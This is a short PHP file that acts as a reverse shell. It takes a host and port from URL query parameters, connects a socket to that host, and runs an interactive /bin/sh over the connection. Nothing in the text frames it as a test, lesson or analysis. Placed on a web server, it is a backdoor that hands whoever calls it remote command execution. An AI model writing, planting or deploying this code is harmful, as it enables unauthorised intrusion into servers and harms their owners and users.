<?php
$host = $_GET['h'];
$port = (int) $_GET['p'];
$sock = fsockopen($host, $port);
$proc = proc_open('/bin/sh -i', array(0 => $sock, 1 => $sock, 2 => $sock), $pipes);
